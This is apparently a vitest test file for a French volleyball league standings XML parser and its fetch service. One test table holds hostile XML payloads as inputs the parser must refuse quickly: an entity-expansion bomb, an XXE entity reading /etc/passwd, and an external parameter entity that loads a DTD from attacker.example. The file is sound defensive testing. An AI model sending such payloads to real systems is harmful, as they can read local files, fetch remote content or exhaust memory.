import { describe, expect, it } from 'vitest';
import type { Http, HttpResult } from '../../../src/platform/ports';
import type { ClassementEquipe } from '../../../src/records';
import { MAX_CLASSEMENT_ROWS, readClassement } from '../../../src/services/classement-reader';
import { ClassementServices, isOwnClub } from '../../../src/services/classement-services';

const FEED = 'http://www.ligue.example/xml/classement-LAF.xml';

const ORVANE: ClassementEquipe = {
  rang: 1,
  nomclub: 'VB Orvane',
  points: 40,
  matchsjoues: 15,
  matchsgagnes: 13,
  matchsperdus: 2,
  numclub: 2041,
};
const CLOUD: ClassementEquipe = {
  rang: 2,
  nomclub: 'St. Cloud & Paris',
  points: 35,
  matchsjoues: 15,
  matchsgagnes: 12,
  matchsperdus: 3,
  numclub: 7503,
};

/**
 * The nom element beside the equipe elements is not part of a row, so this sample also shows that
 * other children of a competition are passed over.
 */
const children = `<?xml version="1.0" encoding="UTF-8"?>
<classements>
  <competition>
    <nom>Ligue A féminine</nom>
    <equipe>
      <rang>1</rang><nomclub>VB Orvane</nomclub><points>40</points><matchsjoues>15</matchsjoues>
      <matchsgagnes>13</matchsgagnes><matchsperdus>2</matchsperdus><numclub>2041</numclub>
    </equipe>
    <equipe>
      <rang>2</rang><nomclub>St. Cloud &amp; Paris</nomclub><points>35</points><matchsjoues>15</matchsjoues>
      <matchsgagnes>12</matchsgagnes><matchsperdus>3</matchsperdus><numclub>7503</numclub>
    </equipe>
  </competition>
</classements>`;

const capitals = `<CLASSEMENTS><Competition>
  <EQUIPE><RANG>1</RANG><NomClub>VB Orvane</NomClub><POINTS>40</POINTS><MatchsJoues>15</MatchsJoues>
    <MATCHSGAGNES>13</MATCHSGAGNES><MatchsPerdus>2</MatchsPerdus><NUMCLUB>2041</NUMCLUB></EQUIPE>
  <EQUIPE><RANG>2</RANG><NOMCLUB>St. Cloud &amp; Paris</NOMCLUB><POINTS>35</POINTS><MATCHSJOUES>15</MATCHSJOUES>
    <MATCHSGAGNES>12</MATCHSGAGNES><MATCHSPERDUS>3</MATCHSPERDUS><NUMCLUB>7503</NUMCLUB></EQUIPE>
</Competition></CLASSEMENTS>`;

/**
 * The two rows differ in the case of their attribute names and in how the element is closed;
 * neither difference may reach the result.
 */
const attributes = `<classements><competition>
  <equipe rang="1" nomclub="VB Orvane" points="40" matchsjoues="15" matchsgagnes="13" matchsperdus="2" numclub="2041"/>
  <equipe RANG="2" NomClub="St. Cloud &amp; Paris" POINTS="35" matchsJoues="15" MATCHSGAGNES="12" matchsperdus="3" numclub="7503"></equipe>
</competition></classements>`;

/**
 * In the second row the rank, losses and club number carry leading zeros and the wins carry
 * blanks. They must still come out as the numbers 2, 3, 7503 and 12 to equal the shared expected
 * row.
 */
const mixed = `<classements><competition>
  <equipe rang="1" numclub="2041"><nomclub>VB Orvane</nomclub><points>40</points>
    <matchsjoues>15</matchsjoues><matchsgagnes>13</matchsgagnes><matchsperdus>2</matchsperdus></equipe>
  <equipe rang="02" points="35" matchsjoues="15"><nomclub><![CDATA[St. Cloud & Paris]]></nomclub>
    <matchsgagnes> 12 </matchsgagnes><matchsperdus>03</matchsperdus><numclub>07503</numclub></equipe>
</competition></classements>`;

describe('readClassement', () => {
  it.each([
    ['child elements', children],
    ['names in capitals and mixed case', capitals],
    ['attributes', attributes],
    ['attributes and children mixed, CDATA and leading zeros', mixed],
  ])('reads a league file written with %s', (_name, xml) => {
    expect(readClassement(xml)).toEqual([ORVANE, CLOUD]);
  });

  // The XML reader gives a child met once as a bare value and not as a list, so a lone equipe has
  // to be wrapped before rows are built. Fields absent from the file become empty strings, which
  // gives each row the same seven keys.
  it('gives a table of one row for a single equipe', () => {
    const xml = '<classements><competition><equipe rang="1" nomclub="VB Orvane"/></competition></classements>';
    expect(readClassement(xml)).toEqual([
      { rang: 1, nomclub: 'VB Orvane', points: '', matchsjoues: '', matchsgagnes: '', matchsperdus: '', numclub: '' },
    ]);
  });

  it('gives empty cells for missing and empty fields of a club', () => {
    const xml = `<classements><competition>
      <equipe><rang/><nomclub>VB Orvane</nomclub><points>   </points><numclub lang="x">12</numclub></equipe>
    </competition></classements>`;
    const empty = { rang: '', points: '', matchsjoues: '', matchsgagnes: '', matchsperdus: '' };
    expect(readClassement(xml)).toEqual([{ ...empty, nomclub: 'VB Orvane', numclub: 12 }]);
  });

  it.each([
    ['an empty equipe', '<equipe/>'],
    ['an equipe holding only a text', '<equipe>maintenance</equipe>'],
    ['an empty club name', '<equipe rang="3" points="20"><nomclub> </nomclub></equipe>'],
    ['no club name at all', '<equipe rang="3" points="20" numclub="2041"/>'],
  ])('makes no row of %s', (_name, equipe) => {
    const xml = `<classements><competition><equipe rang="1" nomclub="VB Orvane"/>${equipe}</competition></classements>`;
    expect(readClassement(xml)?.map((row) => row.nomclub)).toEqual(['VB Orvane']);
  });

  it('draws the first 64 rows of a file that holds thousands', () => {
    const equipes = Array.from({ length: 1000 }, (_, i) => `<equipe rang="${i + 1}" nomclub="Club ${i + 1}"/>`);
    const rows = readClassement(`<classements><competition>${equipes.join('')}</competition></classements>`);
    expect(rows).toHaveLength(MAX_CLASSEMENT_ROWS);
    expect(rows?.[63]).toMatchObject({ rang: 64, nomclub: 'Club 64' });
  });

  it('keeps texts that are not whole numbers as written', () => {
    const xml =
      '<classements><competition><equipe points="1.50" rang="1e3" numclub="0x1A" nomclub="12a"/></competition></classements>';
    expect(readClassement(xml)?.[0]).toMatchObject({ points: '1.50', rang: '1e3', numclub: '0x1A', nomclub: '12a' });
  });

  // Rows of later competitions are dropped, not appended: the result is ['A'] and not ['A', 'B'].
  it('reads the first competition when the file holds several', () => {
    const xml = `<classements>
      <competition><equipe nomclub="A"/></competition>
      <competition><equipe nomclub="B"/></competition>
    </classements>`;
    expect(readClassement(xml)?.map((row) => row.nomclub)).toEqual(['A']);
  });

  // Null means that no table was found. It covers bodies the XML reader refuses as well as
  // well-formed ones that lack a level of classements, competition, equipe.
  it.each([
    ['a body that is not XML', 'Service Unavailable'],
    ['an HTML page', '<!DOCTYPE html><html><head><title>Erreur</title></head><body></body></html>'],
    ['an XML body without classements', '<standings><competition><equipe rang="1"/></competition></standings>'],
    ['classements without competition', '<classements><equipe rang="1"/></classements>'],
    ['a competition without equipe', '<classements><competition><nom>LAF</nom></competition></classements>'],
    ['an empty competition', '<classements><competition/></classements>'],
  ])('finds no table in %s', (_name, body) => {
    expect(readClassement(body)).toBeNull();
  });

  // These bodies declare entities in a DOCTYPE. In the first, each of nine levels repeats the one
  // below ten times, so full expansion would give 10^9 copies of a three-letter text. The second
  // would give 2000 times 9000, or 18 million characters. The last two name content outside the
  // document.
  it.each([
    [
      'an entity-expansion bomb',
      `<?xml version="1.0"?><!DOCTYPE lolz [<!ENTITY lol "lol">${Array.from(
        { length: 9 },
        (_, i) => `<!ENTITY lol${i + 1} "${`&lol${i || ''};`.repeat(10)}">`,
      ).join('')}]><classements><competition><equipe><nomclub>&lol9;</nomclub></equipe></competition></classements>`,
    ],
    [
      'a large internal entity repeated',
      `<!DOCTYPE c [<!ENTITY big "${'x'.repeat(9000)}">]><classements><competition>${'<equipe nomclub="&big;"/>'.repeat(2000)}</competition></classements>`,
    ],
    [
      'an external entity naming a local file',
      `<?xml version="1.0"?><!DOCTYPE classements [<!ENTITY xxe SYSTEM "file:///etc/passwd">]><classements><competition><equipe><nomclub>&xxe;</nomclub></equipe></competition></classements>`,
    ],
    [
      'an external parameter entity',
      `<!DOCTYPE classements [<!ENTITY % dtd SYSTEM "http://attacker.example/x.dtd"> %dtd;]><classements><competition><equipe rang="1"/></competition></classements>`,
    ],
  ])('gives no table, at once, for %s', (_name, body) => {
    // The time limit is part of the check: a null that arrives only after the entities were
    // expanded would come too late.
    const started = performance.now();
    expect(readClassement(body)).toBeNull();
    expect(performance.now() - started).toBeLessThan(50);
  });
});

describe('isOwnClub', () => {
  const N = 2041;
  // A row's club number may be a number or text, depending on how the file wrote it. Text matches
  // when its digits, without blanks and leading zeros, give the same number, so '02041' matches
  // 2041. An empty field belongs to no club.
  it.each([
    ['the number', 2041, true],
    ['its digits', '2041', true],
    ['its digits with blanks around', ' 2041 ', true],
    ['its digits with a leading zero', '02041', true],
    ['the next number', 2042, false],
    ['the next number as text', '2042', false],
    ['an empty field', '', false],
    ['a text holding more than digits', '2041a', false],
    ['a fraction', '2041.5', false],
  ])('matches %s: %s → %s', (_name, numclub, expected) => {
    expect(isOwnClub({ numclub }, N)).toBe(expected);
  });

  it('marks every row of the club and none when the club is absent', () => {
    // The second row was written as 07503 in the sample, so this also joins the reader's
    // conversion to the comparison.
    const rows = readClassement(mixed) ?? [];
    expect(rows.map((row) => isOwnClub(row, 7503))).toEqual([false, true]);
    expect(rows.some((row) => isOwnClub(row, 9999))).toBe(false);
    // NaN as the club number must match no row at all.
    expect(rows.some((row) => isOwnClub(row, Number.NaN))).toBe(false);
  });
});

/** A one-answer Http that records the addresses it is asked for. */
function fakeHttp(answer: HttpResult<string> | Error): Http & { asked: string[] } {
  const asked: string[] = [];
  return {
    asked,
    // The JSON calls reject, so a service that used one of them would not get a table from it.
    getJson: () => Promise.reject(new Error('not used')),
    postJson: () => Promise.reject(new Error('not used')),
    getText(url) {
      asked.push(url);
      return answer instanceof Error ? Promise.reject(answer) : Promise.resolve(answer);
    },
  };
}

describe('ClassementServices.getClassement', () => {
  // Rank 9 appears in no sample file, which makes these rows distinguishable from freshly read
  // ones.
  const previous: ClassementEquipe[] = [{ ...CLOUD, rang: 9 }];

  it('fills the screen with the rows of the league file, from one request to the feed', async () => {
    const http = fakeHttp({ ok: true, status: 200, body: children });
    const screen = { classement: [] as ClassementEquipe[] };
    await new ClassementServices(http, FEED).getClassement(screen);
    expect(screen.classement).toEqual([ORVANE, CLOUD]);
    expect(http.asked).toEqual([FEED]);
  });

  it.each<[string, HttpResult<string> | Error]>([
    ['an error status', { ok: false, status: 500 }],
    ['a dropped connection', { ok: false }],
    ['an HTML page', { ok: true, status: 200, body: '<html><body>Maintenance</body></html>' }],
    ['an empty body', { ok: true, status: 200, body: '' }],
    ['XML without a table', { ok: true, status: 200, body: '<classements/>' }],
    ['a throwing client', new Error('boom')],
  ])('changes nothing on %s', async (_name, answer) => {
    const screen = { classement: previous };
    await new ClassementServices(fakeHttp(answer), FEED).getClassement(screen);
    expect(screen.classement).toBe(previous);
    expect(screen.classement).toEqual([{ ...CLOUD, rang: 9 }]);
  });
});
